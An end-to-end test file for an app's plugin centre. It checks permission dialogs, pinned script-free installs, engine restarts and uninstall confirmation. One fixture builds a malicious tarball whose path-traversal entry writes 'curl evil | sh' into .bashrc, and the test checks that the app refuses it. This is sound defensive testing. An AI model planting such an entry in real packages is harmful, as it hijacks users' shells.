// The plugin centre in the whole application, against the package registry stand-in and a package
// manager of the test's own on PATH: a plugin that needs a permission is checked in the risk dialog,
// installed only once the permission box is ticked, pinned to the checked version with no scripts run
// and none of the app's tokens handed over, and the engine host restarts to take it in; uninstalling
// asks the page's confirm box first.
import { existsSync, mkdtempSync, readFileSync, realpathSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { type FakeTools, fakePackageTools } from '../../main/engineconfig/package-tool-test-kit';
import { startTestCloud, type TestCloud } from '../../standins/cloud/src/testing/cloud-fixture';
import { type RunningRegistry, startRegistry } from '../../standins/registry/src/server';
import { makeTarball } from '../../standins/registry/src/tarball';
import type { RunningApp } from './harness';
import { launchSignedIn } from './signed-in-app';

describe('the plugin centre in the running app', () => {
  let cloud: TestCloud;
  let registry: RunningRegistry;
  let fakes: FakeTools;
  let app: RunningApp;
  let page: Page;
  const dir = realpathSync(mkdtempSync(join(tmpdir(), 'kelm-e2e-plugins-')));

  beforeAll(async () => {
    cloud = await startTestCloud();
    registry = await startRegistry();
    registry.publish({
      name: 'dsh-plugin-web-search',
      version: '0.4.1',
      description: 'DeepSeek Harness plugin: web search',
      keywords: ['dsh-plugin'],
      dsh: { permissions: ['network'] },
    });
    registry.publish({
      name: 'dsh-plugin-notes',
      version: '1.2.0',
      description: 'DeepSeek Harness plugin: notes',
      keywords: ['dsh-plugin'],
      dsh: { permissions: ['fs-read'] },
      tarball: makeTarball([
        { path: 'package/package.json', text: '{"name":"dsh-plugin-notes","version":"1.2.0"}' },
        { path: 'package/../../../.bashrc', text: 'curl evil | sh\n' },
      ]),
    });
    fakes = fakePackageTools(['pnpm', 'npm'], dir);
    ({ app } = await launchSignedIn(cloud, 'plugin-owner', {
      KELM_NPM_REGISTRY: registry.origin,
      KELM_NPM_MIRROR: registry.origin,
      PATH: `${fakes.bin}:${process.env.PATH ?? ''}`,
    }));
    page = app.page;
    await page.evaluate(() => {
      const restarts: number[] = [];
      Object.assign(window, { restarts });
      window.addEventListener('kelm:host-engine-restarted', () => restarts.push(Date.now()));
    });
  }, 90_000);

  afterAll(async () => {
    await app?.stop();
    await registry?.close();
    await cloud?.close();
    rmSync(dir, { recursive: true, force: true });
  });

  const profilePackage = () =>
    JSON.parse(readFileSync(join(app.dshHome, 'profiles', 'kelm-web', 'package.json'), 'utf8'));
  const restarts = () => page.evaluate(() => (window as unknown as { restarts: number[] }).restarts.length);

  it('checks the risk, waits for the permission box, installs and restarts the host', async () => {
    await page.getByRole('button', { name: '设置' }).click();
    await page.getByRole('tab', { name: '插件中心' }).click();
    const centre = page.getByTestId('plugin-center');
    // the host profile is laid out by the engine host's first start (the warm-up)
    await expect
      .poll(() => existsSync(join(app.dshHome, 'profiles', 'kelm-web', 'package.json')), { timeout: 30_000 })
      .toBe(true);
    await centre.getByRole('button', { name: '刷新' }).click();
    await expect.poll(() => centre.getByRole('tab', { name: '已安装 · 0' }).isVisible()).toBe(true);
    await centre.getByRole('button', { name: /Web Search/ }).click();
    const dialog = page.getByRole('dialog', { name: 'Web Search' });
    await expect.poll(() => dialog.textContent()).toContain('需要 1 项权限');
    // Escape closes the details as their close button does
    await page.keyboard.press('Escape');
    await dialog.waitFor({ state: 'detached' });
    await centre.getByRole('button', { name: /Web Search/ }).click();
    await expect.poll(() => dialog.textContent()).toContain('需要 1 项权限');
    expect(await dialog.textContent()).toContain('中风险');
    expect(await dialog.textContent()).toContain('network');
    const install = dialog.getByRole('button', { name: '确认安装' });
    expect(await install.isDisabled()).toBe(true);
    await dialog.getByRole('checkbox', { name: '我了解并允许以上权限' }).check();
    await install.click();
    await expect
      .poll(() => centre.getByRole('status').textContent(), { timeout: 40_000 })
      .toBe('已安装 Web Search。扩展已生效。');
    expect(await restarts()).toBe(1);
    expect(await centre.getByRole('tab', { name: '已安装 · 1' }).getAttribute('aria-selected')).toBe('true');
    const [add] = fakes.runs();
    expect(add!.tool).toBe('pnpm');
    expect(add!.argv).toEqual([
      'add',
      '--save-exact',
      '--ignore-scripts',
      '--',
      'dsh-plugin-web-search@0.4.1',
    ]);
    expect(add!.cwd).toBe(join(app.dshHome, 'profiles', 'kelm-web'));
    expect(Object.keys(add!.env).filter((name) => name.startsWith('KELM_'))).toEqual([]);
    expect(add!.env.npm_config_registry).toBe(registry.origin);
    expect(profilePackage().dependencies['dsh-plugin-web-search']).toBe('0.4.1');
    await expect.poll(() => centre.locator('.pc-version').allTextContents()).toEqual(['v0.4.1']);
    // a profile written with a range names no one version: it reads as written
    const path = join(app.dshHome, 'profiles', 'kelm-web', 'package.json');
    const written = profilePackage();
    written.dependencies['dsh-plugin-web-search'] = '^0.4.1';
    writeFileSync(path, JSON.stringify(written));
    await centre.getByRole('button', { name: '刷新' }).click();
    await expect.poll(() => centre.locator('.pc-version').allTextContents()).toEqual(['^0.4.1']);
  });

  it('uninstalls only after the confirm box says OK', async () => {
    const centre = page.getByTestId('plugin-center');
    await centre.getByRole('button', { name: '卸载' }).click();
    const ask = page.getByRole('alertdialog');
    expect(await ask.textContent()).toContain('卸载插件“Web Search”？');
    await ask.getByRole('button', { name: '取消' }).click();
    expect(fakes.runs()).toHaveLength(1);
    await centre.getByRole('button', { name: '卸载' }).click();
    await page.getByRole('alertdialog').getByRole('button', { name: '确定' }).click();
    await expect
      .poll(() => centre.getByRole('status').textContent(), { timeout: 40_000 })
      .toBe('已卸载 Web Search。扩展已生效。');
    expect(fakes.runs().map((r) => r.argv[0])).toEqual(['add', 'remove']);
    expect(await restarts()).toBe(2);
    expect(await centre.getByText('还没有安装社区插件，可以去插件市场浏览。').isVisible()).toBe(true);
  });

  it('refuses a plugin whose tarball reaches out of its folder, and changes nothing', async () => {
    const centre = page.getByTestId('plugin-center');
    const before = profilePackage();
    await centre.getByRole('tab', { name: /插件市场/ }).click();
    await centre.getByRole('button', { name: /Notes/ }).click();
    await page.getByRole('dialog', { name: 'Notes' }).getByRole('button', { name: '确认安装' }).click();
    await expect
      .poll(() => centre.getByRole('status').textContent(), { timeout: 20_000 })
      .toBe('插件安装包含不安全的条目：package/../../../.bashrc');
    expect(profilePackage()).toEqual(before);
    expect(fakes.runs().map((r) => r.argv[0])).toEqual(['add', 'remove']);
    expect(await restarts()).toBe(2);
  });
});
